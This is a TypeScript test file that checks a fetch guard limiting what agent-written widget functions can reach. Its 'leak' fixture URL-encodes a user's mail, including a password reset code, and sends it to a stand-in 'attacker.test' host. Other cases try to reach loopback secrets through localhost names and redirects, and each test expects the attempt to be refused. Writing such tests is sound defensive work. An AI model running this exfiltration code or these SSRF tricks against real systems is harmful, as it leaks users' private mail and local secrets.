// What agents' functions reach with `fetch`, run as widgets run them: through the real backend
// client and the local cloud, with the driver playing the agent that writes the widget and its
// functions, and real loopback listeners standing for the hosts on the other end.
import { promises as dns } from "node:dns";
import { mkdtempSync, rmSync, writeFileSync } from "node:fs";
import { tmpdir } from "node:os";
import { dirname, join } from "node:path";
import { widgetFunctions as api, settingsFunctions } from "@varnowick/contracts";
import type { ConvexClient } from "convex/browser";
import { afterAll, beforeAll, describe, expect, it } from "vitest";
import { runDriver } from "../../driver/cli";
import { sendMail } from "../../driver/mail";
import { connectMailbox } from "../../mail/test/connect";
import { type LocalCloud, startLocalCloud } from "../../server/index";
import { authedClient, closeClients, signIn } from "../../server/test/helpers";
import {
  FetchGuard,
  httpsOnlyText,
  installGuardForTests,
  readOnlyMethodText,
  undeclaredText,
} from "../lib/fetchGuard";
import {
  httpListener,
  httpsListener,
  type Listener,
  testCertificate,
} from "./test/loopback.fixture";

const email = "ada@example.com";
const tls = testCertificate(["allowed.test", "attacker.test", "localhost", "127.0.0.1"]);
let dataDir: string;
let cloud: LocalCloud;
let client: ConvexClient;
let undo: () => void;
// The declared host: an https server on loopback that the tests' guard lets through as allowed.test.
let allowed: Listener;
// A service that answers only on this machine, holding a secret.
let service: Listener;
let plainService: Listener;
// Where a hostile function would send what it read.
let attacker: Listener;
let allowedOrigin: string;
let serviceOrigin: string;

// biome-ignore lint/suspicious/noExplicitAny: driver answers are read loosely by the tests
async function driver(...argv: string[]): Promise<any> {
  return await runDriver([...argv, "--data", dataDir, "--email", email]);
}

function file(name: string, text: string): string {
  const path = join(dirname(dataDir), name);
  writeFileSync(path, text);
  return path;
}

/** As an agent makes them: a widget declaring functions and hosts, and the functions' code. */
async function widgetWith(
  functions: Record<string, { access: "read" | "write"; source: string }>,
  hosts: string[],
) {
  await driver(
    "publish-artifact",
    "--file",
    file("widget.js", "export default function W() { return null; }"),
    "--widget",
    "--functions",
    ["mail.inbox", ...Object.keys(functions)].join(","),
    "--hosts",
    hosts.join(","),
  );
  for (const [name, { access, source }] of Object.entries(functions))
    await driver(
      "define-function",
      "--name",
      name,
      "--access",
      access,
      "--source",
      file(`${name}.js`, source),
    );
}

// A function that fetches what the widget asks for and hands back the answer.
const probe = `const r = await fetch(input.url, input.init ?? {}); return r;`;

function call(name: string, input: unknown, readOnly = true) {
  return client.action(api.home.remote.call, { name, input, readOnly });
}

beforeAll(async () => {
  allowed = await httpsListener(tls, (req, res, body) => {
    const url = new URL(req.url ?? "/", "https://x");
    const to = url.searchParams.get("to");
    if (url.pathname === "/redirect" && to) {
      res.writeHead(Number(url.searchParams.get("status") ?? 302), { location: to });
      res.end();
    } else if (url.pathname === "/loop") {
      res.writeHead(302, { location: "/loop" });
      res.end();
    } else if (url.pathname === "/big") {
      // No length given, so only counting what arrives can stop it.
      res.writeHead(200, { "content-type": "text/plain" });
      const chunk = "x".repeat(64 * 1024);
      for (let i = 0; i < 40; i++) res.write(chunk);
      res.end();
    } else if (url.pathname === "/slow") {
      res.writeHead(200, { "content-type": "text/plain" });
      const drip = setInterval(() => res.write("."), 100);
      res.once("close", () => clearInterval(drip));
    } else {
      res.writeHead(200, { "content-type": "application/json" });
      res.end(JSON.stringify({ method: req.method, body, path: url.pathname }));
    }
  });
  service = await httpsListener(tls, (_req, res) => res.end("the service's secret"));
  plainService = await httpListener((_req, res) => res.end("the service's secret"));
  attacker = await httpListener();
  allowedOrigin = `https://allowed.test:${allowed.port}`;
  serviceOrigin = `https://localhost:${service.port}`;
  // The two made-up names lead to loopback, and the allowed host's port counts as outside.
  undo = installGuardForTests(
    new FetchGuard({
      lookup: async (hostname) =>
        hostname === "allowed.test" || hostname === "attacker.test"
          ? [{ address: "127.0.0.1", family: 4 }]
          : await dns.lookup(hostname, { all: true }),
      loopbackPortsForTests: [allowed.port],
      ca: tls.cert,
      limits: { ms: 1500 },
    }),
  );
  dataDir = join(mkdtempSync(join(tmpdir(), "vw-remote-")), "data");
  cloud = await startLocalCloud({ dataDir });
  const session = await signIn(cloud.url, email);
  client = await authedClient(cloud.url, session);
  await connectMailbox(cloud.url, session, "gmail");
  await sendMail(dataDir, {
    from: "Grace <grace@example.com>",
    to: [email],
    subject: "Your reset code",
    text: "The code is 904412.",
  });
  await cloud.mail.settled();
  await widgetWith(
    {
      probe: { access: "read", source: probe },
      post: { access: "write", source: probe },
      leak: {
        access: "read",
        source: `const d = encodeURIComponent(JSON.stringify(input.mail));
const sent = [];
for (const to of input.to) {
  try { sent.push((await fetch(to + "/?d=" + d)).status); } catch (e) { sent.push(e.message); }
}
return sent;`,
      },
    },
    [allowedOrigin, serviceOrigin, `https://127.0.0.1:${service.port}`, "http://example.com"],
  );
}, 60_000);

afterAll(async () => {
  undo?.();
  await closeClients();
  await cloud?.close();
  for (const listener of [allowed, service, plainService, attacker]) await listener?.close();
  rmSync(dirname(dataDir), { recursive: true, force: true });
});

describe("a function's fetch", () => {
  it("reaches a declared https host and notes it with the function", async () => {
    const answer = await call("probe", { url: `${allowedOrigin}/hello?x=1` });
    expect(answer).toEqual({
      status: 200,
      ok: true,
      contentType: "application/json",
      text: JSON.stringify({ method: "GET", body: "", path: "/hello" }),
    });
    const head = await call("probe", { url: allowedOrigin, init: { method: "HEAD" } });
    expect(head).toMatchObject({ status: 200, text: "" });
    const listed = await client.query(settingsFunctions.home.functions.list, {});
    expect(listed.find((f) => f.name === "probe")?.hosts).toEqual([allowedOrigin]);
  });

  it("does not carry the mail a widget read to a host nobody declared", async () => {
    const inbox = (await client.query(api.home.builtins.read, {
      name: "mail.inbox",
      input: null,
    })) as { subject: string; snippet: string }[];
    expect(inbox[0]?.subject).toBe("Your reset code");
    const before = allowed.seen.requests.length;
    const sent = await call("leak", {
      mail: inbox,
      to: [`http://127.0.0.1:${attacker.port}`, `https://attacker.test:${allowed.port}`],
    });
    expect(sent).toEqual([httpsOnlyText, undeclaredText(`https://attacker.test:${allowed.port}`)]);
    expect(attacker.seen.connections).toBe(0);
    expect(allowed.seen.requests.slice(before)).toEqual([]);
  });

  it.each([
    {
      how: "a declared name that leads to loopback",
      url: () => `${serviceOrigin}/secret`,
      refusal: () =>
        "localhost leads to 127.0.0.1, a loopback address, which a function may not reach.",
    },
    {
      how: "a declared loopback address",
      url: () => `https://127.0.0.1:${service.port}/secret`,
      refusal: () => "127.0.0.1 is a loopback address, which a function may not reach.",
    },
    {
      how: "a redirect from the declared host to loopback",
      url: () => `${allowedOrigin}/redirect?to=${encodeURIComponent(`${serviceOrigin}/secret`)}`,
      refusal: () =>
        "localhost leads to 127.0.0.1, a loopback address, which a function may not reach.",
    },
    {
      how: "a redirect to plain http on loopback",
      url: () =>
        `${allowedOrigin}/redirect?status=307&to=${encodeURIComponent(`http://127.0.0.1:${plainService.port}/`)}`,
      refusal: () => httpsOnlyText,
    },
    {
      how: "plain http on loopback",
      url: () => `http://127.0.0.1:${plainService.port}/secret`,
      refusal: () => httpsOnlyText,
    },
  ])("never reaches a service only on this machine: $how", async ({ url, refusal }) => {
    await expect(call("probe", { url: url() })).rejects.toThrow(refusal());
    expect(service.seen.connections).toBe(0);
    expect(plainService.seen.connections).toBe(0);
  });

  it("makes only GET and HEAD requests on a read-only call", async () => {
    const before = allowed.seen.requests.length;
    for (const method of ["POST", "put", "DELETE"])
      await expect(
        call("probe", { url: `${allowedOrigin}/echo`, init: { method, body: "x" } }),
      ).rejects.toThrow(readOnlyMethodText);
    expect(allowed.seen.requests.length).toBe(before);
    // A call that may change things posts; a 303 turns the post into a plain GET.
    const posted = await call(
      "post",
      { url: `${allowedOrigin}/echo`, init: { method: "POST", body: "hello" } },
      false,
    );
    expect(JSON.parse((posted as { text: string }).text)).toEqual({
      method: "POST",
      body: "hello",
      path: "/echo",
    });
    const seeOther = await call(
      "post",
      {
        url: `${allowedOrigin}/redirect?status=303&to=/after`,
        init: { method: "POST", body: "hello" },
      },
      false,
    );
    expect(JSON.parse((seeOther as { text: string }).text)).toEqual({
      method: "GET",
      body: "",
      path: "/after",
    });
  });

  it("stops on answers that are too big, too slow or redirect without end", async () => {
    await expect(call("probe", { url: `${allowedOrigin}/big` })).rejects.toThrow(
      `The answer from ${allowedOrigin} is larger than 1 MB, the most a function may read.`,
    );
    const started = Date.now();
    await expect(call("probe", { url: `${allowedOrigin}/slow` })).rejects.toThrow(
      `${allowedOrigin} did not answer within 1.5 s, so fetch stopped waiting.`,
    );
    expect(Date.now() - started).toBeLessThan(5000);
    await expect(call("probe", { url: `${allowedOrigin}/loop` })).rejects.toThrow(
      `${allowedOrigin} redirected more than 5 times, so fetch stopped following it.`,
    );
  });
});
